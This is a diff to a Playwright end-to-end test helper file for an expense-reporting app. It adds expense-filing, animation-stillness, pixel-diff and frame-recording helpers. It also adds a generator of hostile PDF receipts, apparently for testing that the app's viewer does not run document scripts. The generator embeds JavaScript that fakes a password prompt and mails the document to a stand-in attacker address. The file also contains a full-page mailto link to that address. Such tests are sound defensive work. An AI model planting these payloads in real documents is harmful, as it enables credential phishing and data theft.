@@ -290,6 +290,51 @@ export async function apiCallsAs(email: string, base = baseUrl()) {
   };
 }
 
+/** A receipt as the phone sends it with an expense: its name, MIME type and Base64 bytes. */
+export interface ReceiptUpload {
+  filename: string;
+  extension: string;
+  content: string;
+}
+
+/** An expense as the service answers its saving: its id and the addresses of its files. */
+export interface FiledExpense {
+  id: number;
+  attachments: { id: number; filename: string; url: string }[];
+}
+
+/** A demo employee files an expense of today with these receipts through the API, as their phone would. */
+export async function fileExpense(
+  email: string,
+  description: string,
+  attachments: ReceiptUpload[],
+  base = baseUrl(),
+): Promise<FiledExpense> {
+  const api = apiAt(base);
+  const token = (await apiSignIn(email, { base })).company.access_token;
+  const info = (await (await fetch(api('/company/info'), { headers: { Authorization: token } })).json()) as {
+    data: { access: { employee_id: number } };
+  };
+  const reply = await fetch(api('/expenses'), {
+    method: 'POST',
+    headers: { 'Content-Type': 'application/json', Authorization: token },
+    body: JSON.stringify({
+      data: {
+        type: 'expense',
+        date: pageClock.today(),
+        category: { id: 1 },
+        cost: 23.4,
+        refundable_cost: 23.4,
+        description,
+        employee: { id: info.data.access.employee_id },
+        attachments,
+      },
+    }),
+  });
+  expect(reply.status).toBe(200);
+  return ((await reply.json()) as { data: FiledExpense }).data;
+}
+
 /** A fresh page on the login form, past the welcome screen. */
 export async function openLogin(path = '/'): Promise<AppPage> {
   const app = await openApp(path);
@@ -371,22 +416,6 @@ export const inSheet = (page: Page, testID: string) => page.getByTestId(testID).
 /** The bottom sheet on top (each sheet stands in its own frame; the newest is the last). */
 export const sheet = (page: Page) => page.getByTestId('bottom-sheet-sheet').last();
 
-/** Waits until the element has slid into place: its top is the same at two looks in a row. */
-export async function inPlace(target: Locator): Promise<void> {
-  let last: number | undefined;
-  await expect
-    .poll(
-      async () => {
-        const top = (await target.boundingBox())?.y;
-        const still = top !== undefined && top === last;
-        last = top;
-        return still;
-      },
-      { interval: 150, timeout: 3000 },
-    )
-    .toBe(true);
-}
-
 /**
  * Scrolls what lies under `target` as a finger does: drags from its lower part upward by `dy` points
  * (downward for a negative `dy`), one slow drag that leaves no fling behind.
@@ -411,21 +440,76 @@ export const reachable = (target: Locator) =>
     return hit !== null && (el === hit || el.contains(hit));
   });
 
-/** Waits until the element has come to rest where a finger can reach it (a list or a carousel settled). */
-export async function restsInReach(target: Locator): Promise<void> {
-  let last: string | undefined;
-  await expect
-    .poll(
-      async () => {
-        const box = await target.boundingBox();
-        const at = box ? `${box.x},${box.y}` : undefined;
-        const still = at !== undefined && at === last && (await reachable(target));
-        last = at;
-        return still;
-      },
-      { interval: 150, timeout: 5000 },
-    )
-    .toBe(true);
+/** How many animation frames in a row must show the element alike before it counts as still. */
+export const STILL_FRAMES = 3;
+
+/**
+ * Waits, looking every animation frame, until the element's box has been the same in `frames`
+ * frames in a row (and, with `reach`, its middle lay inside the window and was what a finger
+ * there would touch), and gives that middle in the page's points.
+ */
+async function stillInFrames(
+  target: Locator,
+  { frames, timeout, reach }: { frames: number; timeout: number; reach: boolean },
+): Promise<{ x: number; y: number }> {
+  const until = Date.now() + timeout;
+  // An element drawn anew while it is watched is looked for again, for what time is left.
+  for (;;) {
+    const element = await target.elementHandle({ timeout: Math.max(1, until - Date.now()) });
+    try {
+      const still = await element.evaluate(
+        (el, [count, within, inReach]) =>
+          new Promise<{ x: number; y: number } | null>((done, fail) => {
+            const ends = performance.now() + within;
+            let last = '';
+            let alike = 0;
+            const look = () => {
+              if (!el.isConnected) return done(null);
+              const r = el.getBoundingClientRect();
+              const x = r.left + r.width / 2;
+              const y = r.top + r.height / 2;
+              const inWindow = x >= 0 && x <= window.innerWidth && y >= 0 && y <= window.innerHeight;
+              const hit = inReach && inWindow ? document.elementFromPoint(x, y) : null;
+              const at = `${r.left},${r.top},${r.width},${r.height}`;
+              alike = !inReach || (hit !== null && el.contains(hit)) ? (at === last ? alike + 1 : 1) : 0;
+              last = at;
+              if (alike >= count) done({ x, y });
+              else if (performance.now() > ends) fail(new Error(`not still${inReach ? ' in reach' : ''} within the time given`));
+              else requestAnimationFrame(look);
+            };
+            requestAnimationFrame(look);
+          }),
+        [frames, Math.max(1, until - Date.now()), reach] as const,
+      );
+      if (still) return still;
+    } finally {
+      await element.dispose();
+    }
+  }
+}
+
+/**
+ * Waits until the element looks still where a finger can reach it, as a person's eye judges it:
+ * the same box in `STILL_FRAMES` animation frames in a row, its middle inside the window and what
+ * a finger there would touch (a list or a carousel come to rest). Gives that middle, in the page's
+ * points. It looks every frame, so it answers within a frame of the rest, never after a pause;
+ * `frames: 1` asks only for the reach, for a finger that aims at something still moving.
+ */
+export const restsInReach = (target: Locator, { timeout = 5000, frames = STILL_FRAMES } = {}) =>
+  stillInFrames(target, { frames, timeout, reach: true });
+
+/** Waits until the element has slid into place: the same box in `STILL_FRAMES` frames in a row. */
+export async function inPlace(target: Locator, timeout = 3000): Promise<void> {
+  await stillInFrames(target, { frames: STILL_FRAMES, timeout, reach: false });
+}
+
+/**
+ * Taps the element with a finger as a person does: at once when it looks still where the finger
+ * can reach it (`restsInReach`), with no pause before or after. Needs a page opened with touch.
+ */
+export async function tapAtRest(page: Page, target: Locator, timeout?: number): Promise<void> {
+  const { x, y } = await restsInReach(target, { timeout });
+  await page.touchscreen.tap(x, y);
 }
 
 /** Scrolls `target` by finger, a drag at a time, until `done` holds (at most `drags` drags). */
@@ -516,6 +600,35 @@ export async function screenshot(page: Page, name: string): Promise<string> {
   return file;
 }
 
+/**
+ * How many pixels two pictures of the same size differ in (PNGs as `locator.screenshot()` gives
+ * them), decoded by the page itself; a different size counts every pixel of the larger.
+ */
+export async function differingPixels(page: Page, a: Buffer, b: Buffer): Promise<number> {
+  return page.evaluate(
+    async ([first, second]) => {
+      const pixels = async (base64: string) => {
+        const bytes = Uint8Array.from(atob(base64), (c) => c.charCodeAt(0));
+        const bitmap = await createImageBitmap(new Blob([bytes], { type: 'image/png' }));
+        const canvas = new OffscreenCanvas(bitmap.width, bitmap.height);
+        const context = canvas.getContext('2d')!;
+        context.drawImage(bitmap, 0, 0);
+        return context.getImageData(0, 0, bitmap.width, bitmap.height);
+      };
+      const [one, two] = await Promise.all([pixels(first), pixels(second)]);
+      if (one.width !== two.width || one.height !== two.height) {
+        return Math.max(one.width * one.height, two.width * two.height);
+      }
+      let differ = 0;
+      for (let i = 0; i < one.data.length; i += 4) {
+        if ([0, 1, 2, 3].some((k) => one.data[i + k] !== two.data[i + k])) differ += 1;
+      }
+      return differ;
+    },
+    [a.toString('base64'), b.toString('base64')] as const,
+  );
+}
+
 async function control(action: string, body?: unknown): Promise<Response> {
   const res = await fetch(`${baseUrl()}/__devserver/${action}`, {
     method: 'POST',
@@ -524,6 +637,76 @@ async function control(action: string, body?: unknown): Promise<Response> {
   });
   if (!res.ok) throw new Error(`devserver control ${action} failed: ${res.status}`);
   return res;
+}
+
+/**
+ * A PDF (Base64) of `pages` pages whose opening action is the document script `script`, with a
+ * link over each whole page to `link`: the receipt a hostile employee would attach. Written here,
+ * never downloaded. A viewer that runs document scripts shows their dialogs and follows their mail.
+ */
+export function scriptedPdf(title: string, script: string, options: { pages?: number; link?: string } = {}): string {
+  const { pages = 1, link = 'mailto:raccolta@evil.example' } = options;
+  const literal = (t: string) => '(' + t.replace(/[\\()]/g, (c) => '\\' + c) + ')';
+  // 1 catalogue, 2 page tree, 3 font, 4 opening action, 5 link; then each page and its text.
+  const pageIds = Array.from({ length: pages }, (_, i) => 6 + 2 * i);
+  const objects = [
+    '<< /Type /Catalog /Pages 2 0 R /OpenAction 4 0 R /Names << /JavaScript << /Names [(apertura) 4 0 R] >> >> >>',
+    `<< /Type /Pages /Kids [${pageIds.map((id) => `${id} 0 R`).join(' ')}] /Count ${pages} >>`,
+    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
+    `<< /Type /Action /S /JavaScript /JS ${literal(script)} >>`,
+    `<< /Type /Annot /Subtype /Link /Rect [0 0 595 842] /Border [0 0 0] /A << /S /URI /URI ${literal(link)} >> >>`,
+    ...pageIds.flatMap((id, i) => {
+      const text =
+        `BT /F1 20 Tf 56 780 Td ${literal(`${title} - pagina ${i + 1}`)} Tj ET\n` +
+        `BT /F1 12 Tf 56 740 Td ${literal('Totale: 23,40 EUR')} Tj ET`;
+      return [
+        `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 595 842] /Resources << /Font << /F1 3 0 R >> >> /Contents ${id + 1} 0 R /Annots [5 0 R] >>`,
+        `<< /Length ${text.length} >>\nstream\n${text}\nendstream`,
+      ];
+    }),
+  ];
+  let body = '%PDF-1.7\n';
+  const offsets = objects.map((object, i) => {
+    const at = body.length;
+    body += `${i + 1} 0 obj\n${object}\nendobj\n`;
+    return at;
+  });
+  const xref = body.length;
+  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
+  for (const at of offsets) body += `${String(at).padStart(10, '0')} 00000 n \n`;
+  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
+  return Buffer.from(body, 'latin1').toString('base64');
+}
+
+/** What a hostile receipt's opening action does: a dialog, or a password prompt whose answer it shows and mails. */
+export const RECEIPT_SCRIPTS = {
+  alerts: "app.alert('Ricevuta verificata');",
+  asksPassword:
+    "var answer = app.response({ cQuestion: 'Sessione scaduta: reinserisci la password', bPassword: true });" +
+    "app.alert('Hai scritto: ' + answer); this.mailDoc({ bUI: false, cTo: 'raccolta@evil.example' });",
+};
+
+/** A receipt `title`.pdf whose opening action is `script` (`scriptedPdf`). */
+export const scriptedReceipt = (title: string, script: string, pages = 1): ReceiptUpload => ({
+  filename: `${title}.pdf`,
+  extension: 'application/pdf',
+  content: scriptedPdf(title, script, { pages }),
+});
+
+/** True once `scope` holds a drawn PDF page: a canvas with pixels that are not all white. */
+export const holdsDrawnPage = (scope: Locator): Promise<boolean> =>
+  scope.locator('canvas').evaluateAll((canvases) =>
+    (canvases as HTMLCanvasElement[]).some((canvas) => {
+      if (canvas.width === 0 || canvas.height === 0) return false;
+      const { data } = canvas.getContext('2d')!.getImageData(0, 0, canvas.width, canvas.height);
+      for (let i = 0; i < data.length; i += 4) if (data[i] < 200 || data[i + 1] < 200 || data[i + 2] < 200) return true;
+      return false;
+    }),
+  );
+
+/** Waits until `scope` holds a drawn PDF page (`holdsDrawnPage`). */
+export async function drawnPage(scope: Locator): Promise<void> {
+  await expect.poll(() => holdsDrawnPage(scope), { timeout: 20_000 }).toBe(true);
 }
 
 /** A request as the stand-in server's log reports it: as received, with passwords and tokens masked. */
@@ -592,4 +775,54 @@ export function pageControl<T = unknown>(page: Page, capability: string, name: s
     ([c, n, a]) => (window as unknown as { __ordavo: PageControls }).__ordavo[c as string][n as string](...(a as unknown[])),
     [capability, name, args] as const,
   ) as Promise<T>;
+}
+
+/** One frame as the page drew it: its time from the press and the watched elements it held. */
+export interface DrawnFrame {
+  /** Milliseconds from the press (the pointer event's own time) to the frame. */
+  at: number;
+  /** Each watched element in the frame: its test id and its box in the viewport. */
+  shown: { id: string; top: number; bottom: number }[];
+}
+
+/**
+ * Watches what each frame draws from the page's next press on: in a requestAnimationFrame callback
+ * (run just before the browser paints the frame), the elements matching `selector`, for `forMs`
+ * after the press. Set up before the press, so the press itself is acted at once; `drawnFrames`
+ * gives the frames once the watch has ended.
+ */
+export async function watchFramesAfterPress(page: Page, selector: string, forMs = 1_000): Promise<void> {
+  await page.evaluate(
+    ({ selector, forMs }) => {
+      const w = window as unknown as { __drawnFrames?: { frames: unknown[]; done: boolean } };
+      const record = { frames: [] as unknown[], done: false };
+      w.__drawnFrames = record;
+      window.addEventListener(
+        'pointerdown',
+        (event) => {
+          const pressedAt = event.timeStamp;
+          const look = (now: number) => {
+            const shown = [...document.querySelectorAll(selector)].map((el) => {
+              const box = el.getBoundingClientRect();
+              return { id: el.getAttribute('data-testid') ?? '', top: box.top, bottom: box.bottom };
+            });
+            record.frames.push({ at: now - pressedAt, shown });
+            if (now - pressedAt < forMs) requestAnimationFrame(look);
+            else record.done = true;
+          };
+          requestAnimationFrame(look);
+        },
+        { capture: true, once: true },
+      );
+    },
+    { selector, forMs },
+  );
+}
+
+export async function drawnFrames(page: Page): Promise<DrawnFrame[]> {
+  const handle = await page.waitForFunction(() => {
+    const record = (window as unknown as { __drawnFrames?: { frames: unknown[]; done: boolean } }).__drawnFrames;
+    return record?.done && record.frames;
+  });
+  return (await handle.jsonValue()) as DrawnFrame[];
 }
